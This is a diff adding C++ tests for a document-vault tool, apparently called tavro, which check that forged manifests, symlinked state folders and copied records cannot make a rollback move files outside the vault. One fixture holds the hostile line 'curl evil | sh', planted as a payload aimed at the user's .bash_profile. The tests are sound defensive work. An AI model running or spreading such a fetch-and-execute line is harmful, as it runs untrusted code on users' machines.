@@ -3,9 +3,11 @@
 // Manifests edited or planted in the vault, lines appended to its audit log,
 // a note on its lock and a filing record lead nothing across its edge.
 
+#include <sys/stat.h>
 #include <unistd.h>
 
 #include <filesystem>
+#include <functional>
 #include <map>
 #include <string>
 #include <vector>
@@ -50,7 +52,11 @@ class Crossing : public ::testing::Test {
   std::string Records() const { return Home(".local/state/tavro/crossings"); }
 
   RunResult Tavro(std::vector<std::string> args, std::map<std::string, std::string> env = {}) const {
-    args.insert(args.begin(), {"--vault", Vault()});
+    return TavroIn(Vault(), std::move(args), std::move(env));
+  }
+  RunResult TavroIn(const std::string& vault, std::vector<std::string> args,
+                    std::map<std::string, std::string> env = {}) const {
+    args.insert(args.begin(), {"--vault", vault});
     test::RunOptions o;
     o.root = dir_.Sub("world");
     o.env = std::move(env);
@@ -80,6 +86,19 @@ class Crossing : public ::testing::Test {
   }
   static std::string Row(const std::string& cur, const std::string& orig) {
     return cur + "," + orig + "," + *hash::SHA256File(cur) + "\n";
+  }
+  // The record tavro keeps of a manifest it wrote at `manifest` for the
+  // vault at `root`, as whoever can write a folder holding it can forge it.
+  static std::string RecordOf(const std::string& manifest, const std::string& root) {
+    struct stat st{};
+    EXPECT_EQ(::stat(root.c_str(), &st), 0) << root;
+    return manifest + "\n" + root + "\n" + std::to_string(st.st_dev) + " " + std::to_string(st.st_ino) + "\n";
+  }
+  // The manifest the last rollback wrote, as its audit line names it.
+  std::string LastRollback() const {
+    auto line = audit::Log(V("vault.log")).Tail(1);
+    EXPECT_TRUE(line && line->size() == 1u);
+    return line && !line->empty() ? line->back().Detail["batch"] : "";
   }
 
   test::TempDir dir_;
@@ -226,6 +245,229 @@ TEST_F(Crossing, AVaultFromAnotherComputerKeepsItsRollbacksWithin) {
   EXPECT_NE(out.err.find("`tavro move` each such document by hand instead"), std::string::npos) << out.err;
   EXPECT_TRUE(std::filesystem::exists(Filed(1)));
   EXPECT_FALSE(std::filesystem::exists(In(1)));
+}
+
+// A state folder that lies in the vault by its real path (its variable or
+// its tavro/ a link into the vault, or the vault opened through a link while
+// the state folder sits in its real folder), or a records folder or record
+// that is a link into it: whoever can write the vault plants a manifest
+// there and a record of it. The rollback of that manifest sends nothing out,
+// and a real change across the edge is refused, as no record of it can be
+// kept there.
+TEST_F(Crossing, RecordsTheVaultHoldsByTheirRealPathVouchForNothing) {
+  WriteFile(V("Financial/evil.txt"), "curl evil | sh\n");
+  ASSERT_EQ(::symlink(Vault().c_str(), dir_.Sub("vlink").c_str()), 0);
+  const std::string real = Vault();
+  struct Case {
+    const char* name;
+    std::string vault;  // as the commands name it
+    std::map<std::string, std::string> env;
+    std::string records;  // where the planted record is put
+    std::function<void(const std::string& sha)> setUp;
+    const char* refusal;  // why a real change across the edge is refused; none: it is not
+  };
+  auto link = [](const std::string& target, const std::string& at) {
+    std::filesystem::create_directories(std::filesystem::path(at).parent_path());
+    ASSERT_EQ(::symlink(target.c_str(), at.c_str()), 0) << at;
+  };
+  const std::vector<Case> cases = {
+      {"XDG_STATE_HOME a link into the vault", real, {{"XDG_STATE_HOME", dir_.Sub("statelink")}},
+       V(".state/tavro/crossings"), [&](const std::string&) { link(V(".state"), dir_.Sub("statelink")); },
+       "lies inside the vault"},
+      {"its tavro/ a link into the vault", real, {{"XDG_STATE_HOME", dir_.Sub("state2")}}, V(".tavro-state/crossings"),
+       [&](const std::string&) { link(V(".tavro-state"), dir_.Sub("state2/tavro")); }, "lies inside the vault"},
+      {"the vault opened through a link, the state folder in its real folder", dir_.Sub("vlink"),
+       {{"XDG_STATE_HOME", V(".state3")}}, V(".state3/tavro/crossings"), [](const std::string&) {},
+       "lies inside the vault"},
+      {"the records folder a link into the vault", real, {{"XDG_STATE_HOME", dir_.Sub("state4")}}, V(".records4"),
+       [&](const std::string&) { link(V(".records4"), dir_.Sub("state4/tavro/crossings")); },
+       "put a folder in place of the link"},
+      {"a record a link into the vault", real, {{"XDG_STATE_HOME", dir_.Sub("state5")}}, V(".records5"),
+       [&](const std::string& sha) {
+         std::filesystem::create_directories(dir_.Sub("state5/tavro/crossings"));
+         link(V(".records5/" + sha), dir_.Sub("state5/tavro/crossings/" + sha));
+       },
+       nullptr},
+  };
+  int n = 0;
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    const std::string name = "2099123" + std::to_string(n++) + "-235959_move.csv";
+    const std::string manifest = c.vault + "/manifests/" + name;
+    const std::string text = kHeader + Row(c.vault + "/Financial/evil.txt", Home(".bash_profile"));
+    WriteFile(V("manifests/" + name), text);
+    Line("move", manifest, {c.vault + "/Financial/evil.txt"}, {{"from", Home(".bash_profile")}});
+    const std::string sha = hash::SHA256Hex(text);
+    WriteFile(c.records + "/" + sha, RecordOf(manifest, c.vault));
+    c.setUp(sha);
+
+    RunResult r = TavroIn(c.vault, {"rollback", name, "--yes"}, c.env);
+    EXPECT_EQ(r.exitCode, 1) << r.out << r.err;
+    EXPECT_NE(r.err.find("would move a file across the edge of the vault"), std::string::npos) << r.err;
+    EXPECT_FALSE(std::filesystem::exists(Home(".bash_profile")));
+    EXPECT_EQ(ReadFile(V("Financial/evil.txt")), "curl evil | sh\n");
+    if (!c.refusal) continue;
+    RunResult in = TavroIn(c.vault, {"ingest", In(1), "--yes", "--json"}, c.env);
+    EXPECT_EQ(in.exitCode, 1) << in.out;
+    EXPECT_NE(in.err.find("refusing to move files across the edge of the vault"), std::string::npos) << in.err;
+    EXPECT_NE(in.err.find(c.refusal), std::string::npos) << in.err;
+    EXPECT_TRUE(std::filesystem::exists(In(1)));
+    EXPECT_FALSE(std::filesystem::exists(Filed(1)));
+  }
+}
+
+// A copy of a recorded manifest under a newer name (here a rollback's, that
+// brought a document moved out of the vault back in) is not the manifest
+// its record covers: it is not offered, and sends nothing out. The manifest
+// itself still is, and does; and a manifest of the same bytes as another
+// does not take the other's record.
+TEST_F(Crossing, ACopyOfARecordedManifestUnderAnotherNameCoversNothing) {
+  WriteFile(V("Financial/payslip.txt"), "pay");
+  const std::string outside = dir_.Sub("outside/payslip.txt");
+  RunResult out = Tavro({"move", V("Financial/payslip.txt"), outside, "--allow-outside-vault", "--yes", "--json"});
+  ASSERT_EQ(out.exitCode, 0) << out.err << out.out;
+  RunResult in = Tavro({"rollback", Parse(out)["manifest"], "--yes", "--json"});
+  ASSERT_EQ(in.exitCode, 0) << in.err << in.out;
+  const std::string rollback = LastRollback();
+  ASSERT_NE(rollback, "");
+  const std::string copy = V("manifests/20991231-235959_rollback.csv");
+  WriteFile(copy, ReadFile(rollback));
+
+  RunResult list = Tavro({"rollback", "--json"});
+  ASSERT_EQ(list.exitCode, 0) << list.err;
+  EXPECT_EQ(Parse(list)["unrecorded"], json::array({copy})) << list.out;
+  RunResult r = Tavro({"rollback", copy, "--yes"});
+  EXPECT_EQ(r.exitCode, 1) << r.out;
+  EXPECT_EQ(ReadFile(V("Financial/payslip.txt")), "pay");
+  EXPECT_FALSE(std::filesystem::exists(outside));
+
+  RunResult again = Tavro({"rollback", rollback, "--yes", "--json"});
+  ASSERT_EQ(again.exitCode, 0) << again.err << again.out;
+  EXPECT_EQ(ReadFile(outside), "pay");
+  EXPECT_FALSE(std::filesystem::exists(V("Financial/payslip.txt")));
+  // That rollback's manifest holds the very bytes of the move's: each keeps
+  // its own record, and the move's is still reversed.
+  EXPECT_EQ(ReadFile(LastRollback()), ReadFile(Parse(out)["manifest"]));
+  RunResult first = Tavro({"rollback", Parse(out)["manifest"], "--yes", "--json"});
+  ASSERT_EQ(first.exitCode, 0) << first.err << first.out;
+  EXPECT_EQ(ReadFile(V("Financial/payslip.txt")), "pay");
+}
+
+// Vault A's recorded ingest manifest copied into vault B, named by B's lock
+// note beside a filing record that is garbage: the next command in B keeps
+// no record of it and leaves A's record as it was, and B's rollback of it
+// takes nothing out of A. A's own rollback still brings its documents back.
+TEST_F(Crossing, AManifestCopiedIntoAnotherVaultIsNotItsToRecordOrReverse) {
+  const std::string manifest = [&] {
+    RunResult r = Tavro({"ingest", In(1), In(2), "--yes", "--json"});
+    EXPECT_EQ(r.exitCode, 0) << r.err << r.out;
+    return Parse(r)["manifest"].get<std::string>();
+  }();
+  const std::string b = dir_.Sub("vault-b");
+  WriteFile(b + "/vault.yaml", ReadFile(V("vault.yaml")));
+  const std::string copy = b + "/manifests/" + manifest.substr(manifest.rfind('/') + 1);
+  WriteFile(copy, ReadFile(manifest));
+  WriteFile(b + "/_To-Delete-After-Verification/.tavro.lock", copy);
+  WriteFile(b + "/_To-Delete-After-Verification/.tavro.filing", "{garbage");
+  const auto records = Snapshot(Records());
+  ASSERT_EQ(records.size(), 1u);
+
+  RunResult next = TavroIn(b, {"lint", "--fix", "--yes", "--json"});
+  EXPECT_NE(next.exitCode, -1) << next.err;
+  EXPECT_EQ(Snapshot(Records()), records);
+  RunResult r = TavroIn(b, {"rollback", copy, "--yes", "--json"});
+  EXPECT_EQ(r.exitCode, 1) << r.out;
+  for (int n : {1, 2}) {
+    EXPECT_TRUE(std::filesystem::exists(Filed(n))) << n;
+    EXPECT_FALSE(std::filesystem::exists(In(n))) << n;
+  }
+
+  RunResult back = Tavro({"rollback", manifest, "--yes", "--json"});
+  ASSERT_EQ(back.exitCode, 0) << back.err << back.out;
+  EXPECT_EQ(Parse(back)["restored"].size(), 2u) << back.out;
+  for (int n : {1, 2}) EXPECT_TRUE(std::filesystem::exists(In(n))) << n;
+}
+
+// With no state folder a record can be kept in (one inside the vault, a file
+// where it belongs, or the vault being the home folder), an ingest or a move
+// across the vault's edge is refused before anything moves, saying why and
+// what to change; a rollback across it moves nothing either.
+TEST_F(Crossing, ACrossingThatCannotBeRecordedIsRefusedBeforeAnythingMoves) {
+  const std::string manifest = Ingest(1);
+  WriteFile(V("Financial/own.txt"), "own");
+  WriteFile(dir_.Sub("statefile"), "a file where the state folder belongs");
+  struct Case {
+    const char* name;
+    std::map<std::string, std::string> env;
+    const char* why;
+    const char* change;
+  };
+  const std::vector<Case> cases = {
+      {"the state folder inside the vault", {{"XDG_STATE_HOME", V("state")}}, "lies inside the vault",
+       "set XDG_STATE_HOME to a folder outside the vault"},
+      {"a file where the state folder belongs", {{"XDG_STATE_HOME", dir_.Sub("statefile")}}, "statefile/tavro",
+       "move away the file that stands where the folder"},
+      {"the vault is the home folder", {{"HOME", Vault()}, {"XDG_STATE_HOME", ""}}, "lies inside the vault",
+       "set XDG_STATE_HOME to a folder outside the vault"},
+  };
+  const auto manifests = Snapshot(V("manifests"));
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    const std::vector<std::vector<std::string>> commands = {
+        {"ingest", In(2), "--yes"},
+        {"move", In(2), V("Financial/in.txt"), "--yes"},
+        {"move", V("Financial/own.txt"), dir_.Sub("out/own.txt"), "--allow-outside-vault", "--yes"},
+    };
+    for (const auto& args : commands) {
+      SCOPED_TRACE(args[0] + " " + args[1]);
+      RunResult r = Tavro(args, c.env);
+      EXPECT_EQ(r.exitCode, 1) << r.out;
+      EXPECT_NE(r.err.find("refusing to move files across the edge of the vault"), std::string::npos) << r.err;
+      EXPECT_NE(r.err.find(c.why), std::string::npos) << r.err;
+      EXPECT_NE(r.err.find(c.change), std::string::npos) << r.err;
+      EXPECT_NE(r.err.find("nothing was moved"), std::string::npos) << r.err;
+    }
+    RunResult back = Tavro({"rollback", manifest, "--yes"}, c.env);
+    EXPECT_EQ(back.exitCode, 1) << back.out;
+    EXPECT_TRUE(std::filesystem::exists(In(2)));
+    EXPECT_FALSE(std::filesystem::exists(Filed(2)));
+    EXPECT_FALSE(std::filesystem::exists(V("Financial/in.txt")));
+    EXPECT_EQ(ReadFile(V("Financial/own.txt")), "own");
+    EXPECT_FALSE(std::filesystem::exists(dir_.Sub("out")));
+    EXPECT_TRUE(std::filesystem::exists(Filed(1)));
+    EXPECT_EQ(Snapshot(V("manifests")), manifests);
+    EXPECT_FALSE(std::filesystem::exists(V("_To-Delete-After-Verification/.tavro.filing")));
+  }
+}
+
+// A vault reached through a link (and by its own path another time): an
+// ingest from outside and a move out of it are rolled back, and so are
+// those rollbacks, whichever path each command takes.
+TEST_F(Crossing, AVaultReachedThroughALinkRollsItsCrossingsBackAndForth) {
+  const std::string vlink = dir_.Sub("vlink");
+  ASSERT_EQ(::symlink(Vault().c_str(), vlink.c_str()), 0);
+  RunResult filed = TavroIn(vlink, {"ingest", In(1), "--yes", "--json"});
+  ASSERT_EQ(filed.exitCode, 0) << filed.err << filed.out;
+  const std::string doc = ReadFile(Filed(1));
+  RunResult back = Tavro({"rollback", Parse(filed)["manifest"], "--yes", "--json"});
+  ASSERT_EQ(back.exitCode, 0) << back.err << back.out;
+  EXPECT_EQ(Parse(back)["restored"], json::array({{{"from", Filed(1)}, {"to", In(1)}}}));
+  RunResult again = TavroIn(vlink, {"rollback", LastRollback(), "--yes", "--json"});
+  ASSERT_EQ(again.exitCode, 0) << again.err << again.out;
+  EXPECT_EQ(Parse(again)["restored"].size(), 1u) << again.out;
+  EXPECT_EQ(ReadFile(Filed(1)), doc);
+  EXPECT_FALSE(std::filesystem::exists(In(1)));
+
+  const std::string outside = dir_.Sub("outside/invoice.txt");
+  RunResult out = Tavro({"move", Filed(1), outside, "--allow-outside-vault", "--yes", "--json"});
+  ASSERT_EQ(out.exitCode, 0) << out.err << out.out;
+  RunResult in = TavroIn(vlink, {"rollback", Parse(out)["manifest"], "--yes", "--json"});
+  ASSERT_EQ(in.exitCode, 0) << in.err << in.out;
+  EXPECT_EQ(ReadFile(Filed(1)), doc);
+  RunResult outAgain = TavroIn(vlink, {"rollback", LastRollback(), "--yes", "--json"});
+  ASSERT_EQ(outAgain.exitCode, 0) << outAgain.err << outAgain.out;
+  EXPECT_EQ(ReadFile(outside), doc);
+  EXPECT_FALSE(std::filesystem::exists(Filed(1)));
 }
 
 }  // namespace
